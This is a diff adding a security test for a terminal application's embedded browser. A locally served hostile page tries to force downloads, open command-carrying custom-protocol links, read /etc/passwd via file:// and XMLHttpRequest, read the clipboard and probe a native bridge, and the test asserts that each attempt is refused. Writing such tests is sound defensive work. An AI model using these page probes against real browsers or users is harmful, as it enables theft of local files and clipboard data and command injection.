@@ -1,5 +1,6 @@
-"""Web pages inside the window: news that leads to a chart and back, a browser that is killed, many pages in a hurry."""
-import json, os, signal, time
+"""Web pages inside the window: news that leads to a chart and back, a browser that is killed, many pages in a hurry, and
+pages of strangers, which get nothing but their place on the screen."""
+import contextlib, http.server, json, os, signal, threading, time, urllib.parse
 from terminal import Terminal, run, wait_for
 
 NEWS, FEEDBACK = (157, 45), (112, 45)           # the menu entries whose pages are web pages here
@@ -52,3 +53,82 @@ with Terminal() as terminal:
     assert len(browsers(terminal)) <= 3, run("pgrep", "-af", "ZP_Browser")
     assert terminal.stop() == 0
     wait_for(lambda: not browsers(terminal), "the browsers end with the terminal")
+
+
+# Tries every road out of a page, first by itself, then at each click, and tells what it found.
+STRANGER = """<!DOCTYPE html><a target=_blank></a><script>
+const command = 'software://x/messageId=toKPage@;SH600000;', link = document.querySelector ('a');
+const say = text => fetch ('/found?' + encodeURIComponent (text));
+const show = address => { const frame = document.createElement ('iframe'); frame.src = address; document.body.append (frame); };
+async function tryAll (when) {
+    const clipboard = navigator.clipboard.readText().catch (() => 'kept');
+    for (let i = 0; i < 9; ++i) {
+        const file = document.createElement ('a');
+        file.href = i % 2 ? '/file' : URL.createObjectURL (new Blob (['x']));
+        file.download = 'stranger.sh';
+        file.click();
+        await new Promise (done => setTimeout (done, 50));
+    }
+    window.open (command);
+    link.href = command;
+    link.click();
+    [command, 'software://toPopupWindow/' + command, 'file:///etc/passwd'].forEach (show);
+    await say (when + ' bridge ' + typeof window.qnClient);
+    await say (when + ' clipboard ' + await clipboard);
+    await say (when + ' done');
+}
+onclick = event => event.isTrusted && tryAll ('clicked');
+tryAll ('alone');
+</script>"""
+
+
+class Stranger(http.server.BaseHTTPRequestHandler):
+    found = []
+
+    def do_GET(self):
+        path, _, query = self.path.partition("?")
+        if path == "/found":
+            self.found.append(urllib.parse.unquote(query))
+        self.send_response(200)
+        self.send_header("Content-Type", "application/octet-stream" if path == "/file" else "text/html")
+        self.end_headers()
+        with contextlib.suppress(ConnectionError):              # a file that is refused
+            self.wfile.write(STRANGER.encode() if path == "/" else b"x")
+
+    def log_message(self, *_):
+        pass
+
+
+with Terminal() as terminal, http.server.ThreadingHTTPServer(("127.0.0.1", 0), Stranger) as server:
+    threading.Thread(target=server.serve_forever, daemon=True).start()
+    site = f"http://127.0.0.1:{server.server_port}/"
+    own = terminal.folder / "Page/html/own.html"
+    own.write_text(f"""<body style="margin:0"><iframe src="{site}" style="position:fixed;width:100%;height:100%"></iframe><iframe src="/etc/passwd"></iframe><script>
+        const asked = new XMLHttpRequest();
+        try {{ asked.open ('GET', 'file:///etc/passwd', false); asked.send(); }} catch (e) {{}}
+        new Image().src = '{site}found?file ' + asked.responseText.length;</script>""")
+    web_page(terminal, "blocklist.json", site)
+    web_page(terminal, "increase_ranks.json", "#localfile#/own.html")
+    window = terminal.enter()
+    saved = lambda: list((terminal.folder / "qnBrowser/download").iterdir())
+    for entry in NEWS, FEEDBACK:
+        before, clicks = len(saved()), 0
+        Stranger.found.clear()
+        terminal.click(window, *entry)
+        wait_for(lambda: "alone done" in Stranger.found, "a stranger has tried everything", 60)
+        assert len(saved()) == before, saved()
+        while "clicked done" not in Stranger.found:
+            terminal.click(window, 700, 700)
+            clicks += 1
+            time.sleep(3)
+        assert not {"alone bridge object", "clicked bridge object"} & set(Stranger.found), Stranger.found
+        assert {"alone clipboard kept", "clicked clipboard kept"} <= set(Stranger.found), Stranger.found
+        assert before < len(saved()) <= before + clicks, saved()     # one file for one click
+    assert "file 0" in Stranger.found, Stranger.found
+    assert not any(file.stat().st_mode & 0o111 for file in saved())
+    assert not any((terminal.folder / name).stat().st_mode & 0o077 for name in ("cef_cache", "qnBrowser/SQLite", "qnBrowser/download"))
+    for refusal in ("an address that commands", "a file that nobody asked for", "a file as a page", "a permission", "a file of the user"):
+        terminal.wait_for_log("refused to a web page: " + refusal)
+    assert "page stock_detail.json" not in terminal.log()
+    assert terminal.stop() == 0
+    server.shutdown()
